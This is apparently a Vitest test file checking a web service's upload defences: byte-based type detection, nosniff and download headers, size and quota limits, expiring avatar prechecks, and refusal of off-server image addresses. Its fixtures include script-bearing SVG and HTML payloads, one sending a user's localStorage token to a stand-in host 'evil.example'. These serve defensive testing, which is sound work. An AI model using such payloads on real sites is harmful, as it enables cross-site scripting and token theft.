// @vitest-environment node
import { afterEach, describe, expect, it, vi } from 'vitest'
import { seedMemberNo as no } from '../seed/members'
import { MAX_IMAGE_BYTES, MEMBER_UPLOAD_QUOTA, admitUpload } from '../uploads'
import { MAX_PENDING_PREVALIDATIONS, PREVALIDATION_LIFETIME_MS, takeAvatarPrevalidation } from './avatar'
import { png, useTestApi } from './test-kit'

const t = useTestApi()

const UPLOADS = '/pn/file/uploads/'
const stored = (url: string) => t.app.store.files.has(url.slice(url.indexOf(UPLOADS) + UPLOADS.length))
const proofCount = () => t.app.store.table('proofImages', () => new Map()).size
/** every kept picture: the public uploads and the verification proofs */
const kept = () => t.app.store.files.size + proofCount()

describe('the type of an upload comes from its bytes', () => {
  const svg = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(localStorage.token)"/>')
  const html = Buffer.from('<html><script>fetch("//evil.example/?t=" + localStorage.token)</script></html>')

  it.each([
    ['an SVG with script', { data: svg, type: 'image/svg+xml', name: 'a.svg' }],
    ['an HTML page typed as a picture', { data: html, type: 'image/png, text/html', name: 'a.png' }],
    ['an HTML page named as a picture', { data: html, type: 'image/jpeg', name: 'a.jpg' }],
  ])('/feedback/upload-image refuses %s and keeps nothing', async (_case, file) => {
    const before = kept()
    const r = await t.upload(t.token(no(1)), '/feedback/upload-image', file)
    expect(r).toMatchObject({ error: 400, message: '仅支持JPG、PNG、GIF或WEBP格式的图片' })
    expect(kept()).toBe(before)
  })

  it('a picture claimed as a page is kept and served as the picture it is, never sniffed', async () => {
    const r = await t.upload(t.token(no(1)), '/feedback/upload-image', { data: png(40, 40), type: 'text/html', name: 'a.html' })
    expect(r.error).toBe(0)
    expect(r.body.imageUrl).toMatch(/\.png$/)
    const served = await fetch(r.body.imageUrl)
    expect(served.headers.get('content-type')).toBe('image/png')
    expect(served.headers.get('x-content-type-options')).toBe('nosniff')
    expect(served.headers.get('content-disposition')).toBeNull()
  })

  it('a kept file that is no shown picture is a download, and every answer forbids sniffing', async () => {
    t.app.store.files.set('kept-before.html', { contentType: 'text/html', data: Buffer.from('<script>alert(1)</script>') })
    const served = await fetch(`${t.app.url}${UPLOADS}kept-before.html`)
    expect(served.headers.get('content-type')).toBe('application/octet-stream')
    expect(served.headers.get('content-disposition')).toBe('attachment')
    expect(served.headers.get('x-content-type-options')).toBe('nosniff')
    const api = await fetch(`${t.app.url}/pn/api/banner/active`)
    expect(api.headers.get('x-content-type-options')).toBe('nosniff')
  })
})

// every endpoint that keeps a picture, with the fields it needs
const ENDPOINTS: [path: string, fields: Record<string, string>][] = [
  ['/member/upload-avatar', {}],
  ['/member/chat/upload-image', {}],
  ['/member/upload-file', {}],
  ['/member/upload-album-photos', {}],
  ['/feedback/upload-image', {}],
  ['/member/upload-id-card', { type: 'front' }],
  ['/member/upload-education-cert', {}],
]

describe('what an upload may hold', () => {
  // a readable picture header, then padding past the limit
  const oversized = Buffer.concat([png(400, 400), Buffer.alloc(MAX_IMAGE_BYTES)])

  it.each([...ENDPOINTS, ['/member/pre-validate-avatar', { memberNo: 'TEMP_big' }] as const])('%s refuses a picture over 10 MB', async (path, fields) => {
    const before = kept()
    const r = await t.upload(path === '/member/pre-validate-avatar' ? null : t.token(no(2)), path, { data: oversized }, fields)
    expect(r).toMatchObject({ error: 400, message: '图片大小不能超过10MB' })
    expect(kept()).toBe(before)
  })

  /** a member with ten bytes of the quota left, as if from earlier uploads */
  const nearlyFull = (memberNo: string) => {
    let left = MEMBER_UPLOAD_QUOTA - 10
    for (; left > 0; left -= MAX_IMAGE_BYTES) expect(admitUpload(t.app.store, memberNo, Math.min(left, MAX_IMAGE_BYTES))).toBeNull()
    return memberNo
  }

  it.each(ENDPOINTS.map(([path, fields], i) => [path, fields, no(30 + i)] as const))("%s refuses a member past the upload quota, not another member", async (path, fields, memberNo) => {
    const full = nearlyFull(memberNo)
    const before = kept()
    const r = await t.upload(t.token(full), path, { data: png(400, 400) }, fields)
    expect(r).toMatchObject({ error: 400, message: '上传的图片已达上限（100MB），无法继续上传' })
    expect(kept()).toBe(before)
    expect((await t.upload(t.token(no(40)), path, { data: png(400, 400) }, fields)).error).toBe(0)
  })
})

describe('registration avatar checks, made without an account', () => {
  afterEach(() => {
    vi.useRealTimers()
  })
  const check = (memberNo: string) => t.upload(null, '/member/pre-validate-avatar', { data: png(400, 400) }, { memberNo })

  it('expire after their lifetime, and their pictures with them', async () => {
    vi.useFakeTimers({ toFake: ['Date'], now: Date.now() })
    const old = await check('TEMP_expiring')
    expect(stored(old.body.tempUrl)).toBe(true)
    vi.setSystemTime(Date.now() + PREVALIDATION_LIFETIME_MS + 1)
    const fresh = await check('TEMP_fresh')
    expect(stored(old.body.tempUrl)).toBe(false)
    expect(takeAvatarPrevalidation(t.app.store, 'TEMP_expiring')).toBeNull()
    expect(stored(fresh.body.tempUrl)).toBe(true)
    expect(takeAvatarPrevalidation(t.app.store, 'TEMP_fresh')?.url).toBe(fresh.body.tempUrl)
  })

  it('a new check of the same number replaces its picture; past the cap the oldest goes', async () => {
    const first = await check('TEMP_again')
    const second = await check('TEMP_again')
    expect(stored(first.body.tempUrl)).toBe(false)
    expect(stored(second.body.tempUrl)).toBe(true)
    const urls: string[] = []
    for (let i = 0; i < MAX_PENDING_PREVALIDATIONS; i++) urls.push((await check(`TEMP_many_${i}`)).body.tempUrl)
    expect(stored(second.body.tempUrl)).toBe(false)
    expect(urls.every(stored)).toBe(true)
  })
})

describe('chat and post pictures are this server\'s own uploads', () => {
  const ownUpload = async () => (await t.upload(t.token(no(1)), '/member/upload-file', { data: png(40, 40) })).body as { url: string; relativePath: string }
  const elsewhere = async () => {
    const own = await ownUpload()
    return [
      ['a web address', 'https://evil.example/a.png'],
      ['a scheme-relative address', '//evil.example/a.png'],
      ['an upload path on another origin', `http://127.0.0.1:1${own.relativePath}`],
      ['an upload this server does not hold', `${t.app.url}${UPLOADS}none.png`],
      ['a file of this server that is no upload', `${t.app.url}/static/logo.png`],
      ['an upload with a query', `${own.url}?track=1`],
    ]
  }

  it('a chat picture message takes an upload of this server and refuses any other address', async () => {
    const me = t.token(no(1))
    for (const [what, imageUrl] of await elsewhere()) {
      const r = await t.api(me, 'POST', '/member/chat/send', { receiverMemberNo: no(16), msgType: 'image', content: '', imageUrl, imageSize: 10 })
      expect(r, what).toMatchObject({ error: 400, message: '图片地址无效' })
    }
    const own = await ownUpload()
    for (const imageUrl of [own.url, own.relativePath]) {
      const r = await t.api(me, 'POST', '/member/chat/send', { receiverMemberNo: no(16), msgType: 'image', content: '', imageUrl, imageSize: 10 })
      expect(r.error, r.message).toBe(0)
    }
    const history = await t.api(me, 'POST', '/member/chat/messages', { targetMemberNo: no(16), page: 1, size: 2 })
    expect(history.body.messages.map((m: any) => m.imageUrl)).toEqual([own.url, own.url])
  })

  it('a post, new or edited, takes uploads of this server and refuses any other address', async () => {
    const me = t.token(no(1))
    const own = await ownUpload()
    for (const [what, image] of await elsewhere()) {
      expect(await t.api(me, 'POST', '/member/create-post', { content: '周末', images: [own.url, image] }), what).toMatchObject({ error: 400, message: '图片地址无效' })
    }
    const created = await t.api(me, 'POST', '/member/create-post', { content: '周末', images: [own.url, own.relativePath] })
    expect(created.error, created.message).toBe(0)
    expect(created.body.post.images).toEqual([own.url, own.url])
    const edit = await t.api(me, 'POST', '/member/update-post', { postId: created.body.postId, content: '周末', images: [own.url, 'https://evil.example/b.png'] })
    expect(edit).toMatchObject({ error: 400, message: '图片地址无效' })
  })
})
